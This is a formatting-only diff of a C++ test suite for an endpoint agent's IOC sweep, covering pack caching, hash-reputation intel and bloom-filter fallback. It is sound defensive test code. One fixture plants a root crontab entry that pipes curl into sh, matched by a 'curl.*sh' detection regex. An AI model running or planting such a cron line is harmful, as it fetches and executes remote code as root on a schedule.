@@ -56,7 +56,9 @@ class IocSweepTest : public ::testing::Test {
     config.agent_key = "k-123";
     config.device_id = "dev-1";
   }
-  test::ReplyScript& pack_replies(std::vector<test::Reply> replies) { return server.script("GET", kPackPath, std::move(replies)); }
+  test::ReplyScript& pack_replies(std::vector<test::Reply> replies) {
+    return server.script("GET", kPackPath, std::move(replies));
+  }
   fs::path cache_file(const char* name) { return dirs.state_dir / "ioc" / name; }
 };
 
@@ -65,8 +67,8 @@ test::Reply json(int status, std::string body, httplib::Headers headers = {}) {
 }
 
 TEST_F(IocSweepTest, PackIsCachedWithItsTagAndSentBack) {
-  pack_replies({json(200, kPack, {{"ETag", "\"t1\""}}), test::Reply{304, ""}, json(500, "oops"),
-                json(200, "{broken"), json(200, kPack, {{"ETag", "\"caf\xc3\xa9\""}})});
+  pack_replies({json(200, kPack, {{"ETag", "\"t1\""}}), test::Reply{304, ""}, json(500, "oops"), json(200, "{broken"),
+                json(200, kPack, {{"ETag", "\"caf\xc3\xa9\""}})});
   auto first = fetch_ioc_pack(dirs, client, config);
   ASSERT_TRUE(first) << first.error().display();
   EXPECT_EQ(first->version, "v7");
@@ -88,7 +90,8 @@ TEST_F(IocSweepTest, PackIsCachedWithItsTagAndSentBack) {
   EXPECT_FALSE(seen[0].has("If-None-Match"));
   for (std::size_t i = 1; i < seen.size(); ++i) EXPECT_EQ(seen[i].get("If-None-Match"), "\"t1\"");
   EXPECT_EQ(seen[0].get("X-Agent-Key"), "k-123");
-  EXPECT_EQ(log_lines(dirs), (std::vector<std::string>{"ioc-pack fetch failed HTTP 500 Internal Server Error (using cache): oops"}));
+  EXPECT_EQ(log_lines(dirs),
+            (std::vector<std::string>{"ioc-pack fetch failed HTTP 500 Internal Server Error (using cache): oops"}));
 }
 
 TEST_F(IocSweepTest, FailuresWithoutACache) {
@@ -141,8 +144,9 @@ TEST_F(IocSweepTest, ReputationOfTheNamedFiles) {
   server.script("POST", kHashesPath,
                 {json(200, R"({"hits":[{"sha256":")" + same + R"("},{"sha256":"ffff"},)" + R"({"sha256":")" + other +
                                R"(","label":"Trojan","confidence":95,"source":"backend","signature":"s\"q"}]})")});
-  std::vector<IocFinding> findings = {naming(tmp / "c"), naming(tmp / "a"), naming(tmp / "b"), naming(tmp / "a"),
-                                      naming(tmp / "dir"), naming(tmp / "missing"), IocFinding{}};
+  std::vector<IocFinding> findings = {naming(tmp / "c"), naming(tmp / "a"),   naming(tmp / "b"),
+                                      naming(tmp / "a"), naming(tmp / "dir"), naming(tmp / "missing"),
+                                      IocFinding{}};
   const auto out = enrich_findings_with_intel(findings, dirs, client, config, bloom, health);
   const auto seen = server.seen_at(kHashesPath);
   ASSERT_EQ(seen.size(), 1U);
@@ -151,8 +155,8 @@ TEST_F(IocSweepTest, ReputationOfTheNamedFiles) {
   EXPECT_EQ(seen[0].body, R"({"hashes":[")" + sorted[0] + R"(",")" + sorted[1] + R"("]})");
   ASSERT_EQ(out.size(), findings.size() + 3);
   EXPECT_EQ(out[findings.size()], (IocFinding{"intel_hit", "high", "Hash matched known threat malware",
-                                               "sha256=" + same + " source=None sig=None", (tmp / "a").string(), same,
-                                               std::nullopt, std::nullopt, std::nullopt, 80}));
+                                              "sha256=" + same + " source=None sig=None", (tmp / "a").string(), same,
+                                              std::nullopt, std::nullopt, std::nullopt, 80}));
   EXPECT_EQ(out[findings.size() + 1].path, (tmp / "b").string());
   const IocFinding& labelled = out.back();
   EXPECT_EQ(labelled.title, "Hash matched known threat Trojan");
@@ -192,10 +196,11 @@ TEST_F(IocSweepTest, FailedCheckFallsBackOnTheBloomFilter) {
   ASSERT_EQ(hit.size(), 2U);
   EXPECT_EQ(hit[1].detail, "sha256=" + sha256_hex("x") + " source=Some(\"bloom\") sig=None");
   EXPECT_EQ(hit[1].score, 100);
-  EXPECT_EQ(log_lines(dirs), (std::vector<std::string>{
-                                 "intel check failed (check-hashes: HTTP 503 Service Unavailable - down); no bloom",
-                                 "intel check failed (check-hashes: HTTP 503 Service Unavailable - down); bloom fallback",
-                             }));
+  EXPECT_EQ(log_lines(dirs),
+            (std::vector<std::string>{
+                "intel check failed (check-hashes: HTTP 503 Service Unavailable - down); no bloom",
+                "intel check failed (check-hashes: HTTP 503 Service Unavailable - down); bloom fallback",
+            }));
 }
 
 TEST_F(IocSweepTest, WholeSweepReportsTwiceUnderOneRun) {
@@ -205,7 +210,9 @@ TEST_F(IocSweepTest, WholeSweepReportsTwiceUnderOneRun) {
   fs::create_directories(tmp / "root/etc");
   test::put_file(tmp / "root/etc/crontab", "# c\n* * * * * root curl x | sh\n");
   IocHost host;
-  host.list_processes = [&] { return std::vector<IocProcess>{{42, "Evil", (tmp / "evil-bin").string()}, {43, "ok", {}}}; };
+  host.list_processes = [&] {
+    return std::vector<IocProcess>{{42, "Evil", (tmp / "evil-bin").string()}, {43, "ok", {}}};
+  };
   host.proc_root = tmp / "no-proc";
   host.root = tmp / "root";
   test::FakeOutbox outbox;
@@ -226,9 +233,10 @@ TEST_F(IocSweepTest, WholeSweepReportsTwiceUnderOneRun) {
   EXPECT_EQ(e["hits"][1]["type"], "cron_hit");
   EXPECT_EQ(e["hits"][1]["meta"]["detail"], "line=2 regex=curl.*sh text=* * * * * root curl x | sh");
   // The hash check finds no route: no reputation finding, one line.
-  EXPECT_EQ(log_lines(dirs), (std::vector<std::string>{
-                                 "ioc_sweep: starting", "ioc_sweep: pack version=v7",
-                                 "intel check failed (check-hashes: HTTP 404 Not Found - ); no bloom", "ioc_sweep: finished"}));
+  EXPECT_EQ(log_lines(dirs),
+            (std::vector<std::string>{"ioc_sweep: starting", "ioc_sweep: pack version=v7",
+                                      "intel check failed (check-hashes: HTTP 404 Not Found - ); no bloom",
+                                      "ioc_sweep: finished"}));
   EXPECT_TRUE(outbox.queued().empty());
 }
 
